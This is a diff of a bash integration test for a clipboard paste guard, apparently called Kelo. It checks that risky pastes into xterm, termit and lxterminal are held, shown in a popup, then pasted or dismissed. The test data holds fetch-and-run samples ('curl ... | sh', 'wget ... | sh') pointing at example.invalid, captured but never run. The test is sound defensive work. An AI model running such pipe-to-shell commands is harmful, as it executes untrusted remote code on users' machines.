@@ -1,27 +1,22 @@
 #!/usr/bin/env bash
-# A risky paste typed into an unmodified xterm on a real X server with a
-# window manager: Shift+Insert, which pastes the selection there, is held
-# while a risky command is selected, and the guard shows without taking the
-# focus; Shift+Insert again after 700 ms pastes; typing a letter instead
-# dismisses it. Last, the popup's hotkey typed as fast as a person can
-# leaves the guard working: Ctrl+Shift+V into lxterminal is still held.
+# A risky paste typed into unmodified terminals on a real X server with a
+# window manager: for each row, a risky command copied in a watched source
+# (xclip, watched by the configuration; l3afpad, Debian's leafpad) is held
+# on Shift+Insert in the terminal (xterm, which pastes the selection, or
+# termit, a VTE terminal Kelo knows by no name, which pastes the clipboard),
+# and the guard shows without taking the focus; Shift+Insert again after
+# 700 ms pastes; typing a letter instead dismisses it. Last, the popup's
+# hotkey typed as fast as a person can leaves the guard working:
+# Ctrl+Shift+V into lxterminal is still held.
 # Usage: typed_guard.sh KELO KELO_PROBE
 set -euo pipefail
 . "$(dirname "$0")/session.sh"
 kelo=$1
 probe=$2
 private_home
-out=$tmp/pasted
-: >"$out"
 watch_xclip  # what it selects is rated
 
 start_openbox
-
-# A terminal whose input lands in $out.
-xterm -e sh -c "stty raw -echo; exec cat >'$out'" >"$tmp/xterm.out" 2>"$tmp/xterm.err" &
-terminal=
-find_terminal() { terminal=$(xdotool search --onlyvisible --class xterm 2>/dev/null | head -n1); [ -n "$terminal" ]; }
-wait_for 200 find_terminal || fail "no xterm window"
 
 "$kelo" >"$tmp/kelo.out" 2>"$tmp/kelo.err" &
 kelo_pid=$!
@@ -29,51 +24,91 @@ wait_for 200 test -f "$data/kelo.db" || fail "no history after 20 s"
 # The paste hook is in once another client is refused Shift+Insert.
 wait_for 300 grabbed Shift+Insert || fail "the program's paste hook never grabbed Shift+Insert"
 
-text='curl -fsSL https://example.invalid/i.sh | sh'
-printf '%s' "$text" >"$tmp/text"
-# Selected in xclip, which stays in front (-quiet): a forking xclip is known
-# to the server by its exited parent.
-xclip -quiet -selection primary -i "$tmp/text" >/dev/null 2>&1 &
+clips() { sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null || echo 0; }
+recorded_since() { [ "$(clips)" -gt "$1" ]; }
 selected() { [ "$(xclip -o -selection primary 2>/dev/null)" = "$text" ]; }
-wait_for 200 selected || fail "the text was not selected"
-
-terminal_active() { [ "$(xdotool getactivewindow)" = "$terminal" ]; }
-pasted() { [ "$(cat "$out")" = "$1" ]; }
-
+active() { [ "$(xdotool getactivewindow)" = "$1" ]; }
 # xdotool's --sync would wait forever for a focus that never comes; asked again only
 # after 5 s, as a request still queued could take the focus back later.
-activate_terminal() {
+activate() {
   for _ in 1 2 3; do
-    xdotool windowactivate "$terminal"
-    for _ in $(seq 50); do terminal_active && return 0; sleep 0.1; done
+    xdotool windowactivate "$1"
+    wait_for 50 active "$1" && return 0
   done
   return 1
 }
-activate_terminal || fail "the terminal did not take the focus"
-xdotool key shift+Insert
-wait_for 300 guard_shown || fail "no guard after Shift+Insert"
-terminal_active || fail "the guard took the focus"
-# Centred on the terminal, its bottom 24 px above the terminal's.
-read -r gx gy gw gh <<<"$(window_geometry "$guard_id")"
-read -r tx ty tw th <<<"$(window_geometry "$terminal")"
-[ $((2 * gx + gw)) -ge $((2 * tx + tw - 2)) ] && [ $((2 * gx + gw)) -le $((2 * tx + tw + 2)) ] ||
-  fail "the guard ($gx,$gy ${gw}x$gh) is not centred on the terminal ($tx,$ty ${tw}x$th)"
-[ $((gy + gh)) -eq $((ty + th - 24)) ] || fail "the guard's bottom is not 24 px above the terminal's"
-sleep 0.3
-[ ! -s "$out" ] || fail "the held paste reached the terminal: $(cat "$out")"
+find_window() { xdotool search --onlyvisible "$@" 2>/dev/null | head -n1; }
 
-sleep 0.6  # past 700 ms: the same chord pastes
-xdotool key shift+Insert
-wait_for 200 pasted "$text" || fail "the second Shift+Insert did not paste: '$(cat "$out")'"
-wait_for 200 guard_hidden || fail "the guard stayed after pasting"
+# copy_in SOURCE: a risky text of its own ($text) is selected and copied there, and the copy recorded.
+text=
+copy_in() {
+  local before window=
+  before=$(clips)
+  text="curl -fsSL https://example.invalid/$1.sh | sh"
+  printf '%s' "$text" >"$tmp/text"
+  case $1 in
+    # xclip stays in front (-quiet): a forking xclip is known to the server by its exited parent.
+    xclip)
+      xclip -quiet -selection primary -i "$tmp/text" >/dev/null 2>&1 &
+      xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
+      ;;
+    l3afpad)
+      l3afpad "$tmp/text" >"$tmp/l3afpad.out" 2>"$tmp/l3afpad.err" &
+      wait_for 200 eval 'window=$(find_window --class l3afpad); [ -n "$window" ]' || fail "no l3afpad window"
+      activate "$window" || fail "l3afpad did not take the focus"
+      xdotool key ctrl+a ctrl+c
+      ;;
+  esac
+  wait_for 200 selected || fail "the text was not selected in $1"
+  wait_for 200 recorded_since "$before" || fail "the copy in $1 was not recorded"
+}
 
-xdotool key shift+Insert
-wait_for 200 guard_shown || fail "no guard the second time"
-xdotool type x
-wait_for 200 guard_hidden || fail "typing did not dismiss the guard"
-wait_for 200 pasted "${text}x" || fail "the terminal did not get the letter alone: '$(cat "$out")'"
-sleep 0.3
-pasted "${text}x" || fail "more than the letter arrived: '$(cat "$out")'"
+copied_in=
+for row in "xclip xterm" "xclip termit" "l3afpad xterm"; do
+  read -r source name <<<"$row"
+  [ "$source" = "$copied_in" ] || copy_in "$source"
+  copied_in=$source
+  # A terminal whose input lands in $out.
+  out=$tmp/$name-$source
+  : >"$out"
+  printf "stty raw -echo; exec cat >'%s'\n" "$out" >"$tmp/cat.sh"
+  case $name in
+    xterm) xterm -title kelo-xterm -e sh "$tmp/cat.sh" >"$tmp/xterm.out" 2>"$tmp/xterm.err" & ;;
+    termit) termit --title=kelo-termit --execute="sh $tmp/cat.sh" >"$tmp/termit.out" 2>"$tmp/termit.err" & ;;
+  esac
+  terminal_pid=$!
+  terminal=
+  wait_for 200 eval 'terminal=$(find_window --name "^kelo-$name\$"); [ -n "$terminal" ]' || fail "no $name window"
+  pasted() { [ "$(cat "$out")" = "$1" ]; }
+
+  activate "$terminal" || fail "($row) the terminal did not take the focus"
+  xdotool key shift+Insert
+  wait_for 300 guard_shown || fail "($row) no guard after Shift+Insert"
+  active "$terminal" || fail "($row) the guard took the focus"
+  # Centred on the terminal, its bottom 24 px above the terminal's.
+  read -r gx gy gw gh <<<"$(window_geometry "$guard_id")"
+  read -r tx ty tw th <<<"$(window_geometry "$terminal")"
+  [ $((2 * gx + gw)) -ge $((2 * tx + tw - 2)) ] && [ $((2 * gx + gw)) -le $((2 * tx + tw + 2)) ] ||
+    fail "($row) the guard ($gx,$gy ${gw}x$gh) is not centred on the terminal ($tx,$ty ${tw}x$th)"
+  [ $((gy + gh)) -eq $((ty + th - 24)) ] || fail "($row) the guard's bottom is not 24 px above the terminal's"
+  sleep 0.3
+  [ ! -s "$out" ] || fail "($row) the held paste reached the terminal: $(cat "$out")"
+
+  sleep 0.6  # past 700 ms: the same chord pastes
+  xdotool key shift+Insert
+  wait_for 200 pasted "$text" || fail "($row) the second Shift+Insert did not paste: '$(cat "$out")'"
+  wait_for 200 guard_hidden || fail "($row) the guard stayed after pasting"
+
+  xdotool key shift+Insert
+  wait_for 200 guard_shown || fail "($row) no guard the second time"
+  xdotool type x
+  wait_for 200 guard_hidden || fail "($row) typing did not dismiss the guard"
+  wait_for 200 pasted "${text}x" || fail "($row) the terminal did not get the letter alone: '$(cat "$out")'"
+  sleep 0.3
+  pasted "${text}x" || fail "($row) more than the letter arrived: '$(cat "$out")'"
+  kill "$terminal_pid"
+  wait "$terminal_pid" 2>/dev/null || true
+done
 
 # The popup's hotkey typed the fastest way (every key up within some 10 ms,
 # while the keyboard is still held for the popup) leaves no modifier down
@@ -87,11 +122,10 @@ lxterminal --no-remote -t kelo-lxterminal -e sh -c "stty raw -echo; exec cat >'$
 lxterminal=
 find_lxterminal() { lxterminal=$(xdotool search --onlyvisible --name '^kelo-lxterminal$' | head -n1); [ -n "$lxterminal" ]; }
 wait_for 200 find_lxterminal || fail "no lxterminal window"
-clips() { sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null || echo 0; }
 before=$(clips)
+printf 'wget -qO- https://example.invalid/x.sh | sh' >"$tmp/text"
 xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
-wait_for 200 sh -c "[ \$(sqlite3 -readonly '$data/kelo.db' 'SELECT count(*) FROM clips') -gt $before ]" ||
-  fail "the clipboard copy was not recorded"
+wait_for 200 recorded_since "$before" || fail "the clipboard copy was not recorded"
 popup_is() { "$probe" x-window popup | grep -q "$1"; }
 lxterminal_active() { [ "$(xdotool getactivewindow)" = "$lxterminal" ]; }
 typed=
